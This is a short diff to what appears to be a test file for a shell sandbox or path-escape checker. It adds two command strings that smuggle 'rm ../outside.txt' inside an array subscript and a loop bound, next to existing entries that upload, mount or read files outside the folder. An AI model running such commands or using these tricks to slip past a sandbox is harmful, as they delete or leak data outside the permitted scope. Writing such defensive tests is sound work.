@@ -343,6 +343,8 @@ inPosixShell('ways out of the folder', () => {
     'docker run --mount type=bind,src=..,dst=/app node',
     'curl -F "f=<../outside.txt;type=text/plain" example.com',
     `awk 'BEGIN { ARGV[1] = "../outside.txt"; ARGC = 2 } 1'`,
+    'a[$(rm ../outside.txt)]=1',
+    'for ((i=0; i<$(rm ../outside.txt); i++)); do ls; done',
     'convert text:../outside.txt a.png',
     'convert text:/etc/hostname a.png',
     "rename 's#a#../a#' a.txt",
